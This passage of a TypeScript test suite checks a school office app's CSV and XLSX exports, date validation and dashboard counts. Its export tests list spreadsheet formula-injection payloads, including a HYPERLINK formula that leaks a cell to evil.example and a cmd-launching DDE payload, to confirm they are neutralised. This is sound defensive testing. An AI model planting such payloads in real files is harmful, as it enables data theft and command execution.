    // The period ends on 10 March, which leaves out the complaint of 20 March.
    const csv = await office('admin', 'GET', '/complaints/export?format=csv&from=2024-03-01&to=2024-03-10&lang=en');
    expect(csv.statusCode).toBe(200);
    expect(csv.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(csv.headers['content-disposition']).toBe('attachment; filename="complaints.csv"');
    // The byte order mark at the start would otherwise stick to the first heading and break the
    // comparison.
    const lines = csv.body.replace(/^\uFEFF/, '').split('\r\n');
    expect(lines[0]).toBe('Number,Received,Status,Name,E-mail,Mobile,Subject,Message,Internal note');
    // Header, one row, then the empty string that follows the last line end. The formula gets a
    // leading apostrophe, and CSV quoting doubles the quotes inside the cell.
    expect(lines).toEqual([lines[0], expect.stringContaining(`"'=HYPERLINK(""x"")"`), '']);
    const xlsx = await office('admin', 'GET', '/applications/export?format=xlsx');
    expect(xlsx.statusCode).toBe(200);
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(xlsx.rawPayload as never);
    const sheet = book.getWorksheet('applications')!;
    // One heading row and two applications. ExcelJS counts rows and cells from 1, so the first
    // application is in row 2.
    expect(sheet.rowCount).toBe(3);
    expect(sheet.getRow(2).getCell(4).value).toBe('exp_fname 1');
    // 30 February looks like a date but does not exist, and below it a period ends before it
    // begins. Both are refused instead of giving an empty export.
    expect((await office('admin', 'GET', '/complaints/export?from=2024-02-30')).statusCode).toBe(400);
    expect((await office('admin', 'GET', '/complaints/export?from=2024-03-10&to=2024-03-01')).statusCode).toBe(400);
  });
});

describe('exports', () => {
  // A formula goes on past a line break, so a cell is judged by its first character alone.
  const dangerous = [
    '=HYPERLINK("http://evil.example/?leak="&A2,"open")\nthanks',
    "+1+cmd|' /C calc'!A0\r\nmore",
    '-2+3\nline',
    '@SUM(A1)\n',
    '\t=1\nx',
    '\r=1',
  ];

  it('make every cell that a spreadsheet would run inert, multi-line ones included, in CSV and XLSX', async () => {
    // The name takes the next entry of the list, wrapping round at the end, so each value is
    // tested in two columns: row 1 has entry 0 as message and entry 1 as name, row 6 has entry 5
    // and entry 0.
    await insertFixture(
      t.db,
      'complaints',
      dangerous.map((message, i) => ({
        id: i + 1,
        name: dangerous[(i + 1) % dangerous.length]!,
        email: 'r@example.com',
        subject: 'Bus',
        message,
        mobile: '079',
        created_at: '2024-03-01T10:00:00.000Z',
      })),
    );
    const csv = await office('admin', 'GET', '/complaints/export?format=csv&lang=en');
    // A real CSV parser is needed because the cells contain line breaks; splitting the body into
    // lines would cut them apart.
    const parsed = Papa.parse<string[]>(csv.body.replace(/^\uFEFF/, ''), { skipEmptyLines: true }).data;
    const xlsx = await office('admin', 'GET', '/complaints/export?format=xlsx&lang=en');
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(xlsx.rawPayload as never);
    const sheet = book.getWorksheet('complaints')!;
    // Looks columns up by heading, so the checks survive a change in column order. The result
    // counts from 0, which is why the workbook lookup below adds 1.
    const column = (name: string) => parsed[0]!.indexOf(name);
    for (const [i, message] of dangerous.entries()) {
      const csvRow = parsed.find((row) => row[column('Number')] === String(i + 1))!;
      // One is added for the heading and one because rows count from 1. This relies on the
      // workbook listing the complaints in the order of their ids.
      const xlsxRow = sheet.getRow(i + 2);
      // Nothing but the apostrophe may be added; the rest, line breaks included, has to come
      // through unchanged.
      expect(csvRow[column('Message')]).toBe(`'${message}`);
      expect(csvRow[column('Name')]).toBe(`'${dangerous[(i + 1) % dangerous.length]!}`);
      // XML keeps no carriage return: a workbook reads them back as line feeds.
      expect(xlsxRow.getCell(column('Message') + 1).value).toBe(`'${message}`.replace(/\r\n?/g, '\n'));
    }
  });
});

describe('the dashboard', () => {
  it('counts the caller’s unread messages and today’s absences within his stages', async () => {
    await compose('student1', teacher1.id, 'One', 'a');
    await compose('student2', 'admin', 'Two', 'b');
    // Only the first row counts for `teacher1`: the second student is outside his stages, the
    // third row is yesterday's and the fourth is a presence. The administration also counts the
    // second row, which gives 2. An absence is recognised in both spellings, bilingual and plain
    // "Absent".
    await insertFixture(t.db, 'attendance', [
      { id: 1, student_id: student1.id, date: '2024-04-01', status: 'غائب / Absent' },
      { id: 2, student_id: student2.id, date: '2024-04-01', status: 'Absent' },
      { id: 3, student_id: student2.id, date: '2024-03-31', status: 'غائب / Absent' },
      { id: 4, student_id: student1.id, date: '2024-04-01', status: 'حاضر / Present' },
    ]);
    // For a teacher the complaint and application counts are null and not 0, which keeps "not
    // shown to him" apart from "none waiting".
    expect((await office('teacher1', 'GET', '/dashboard')).json()).toEqual({
      unread_messages: 1,
      new_complaints: null,
      new_applications: null,
      absences_today: 1,
      unseen_absence_reasons: 0,
      today: '2024-04-01',
    });
    expect((await office('admin', 'GET', '/dashboard')).json()).toMatchObject({
      unread_messages: 1,
      absences_today: 2,
    });
  });
});
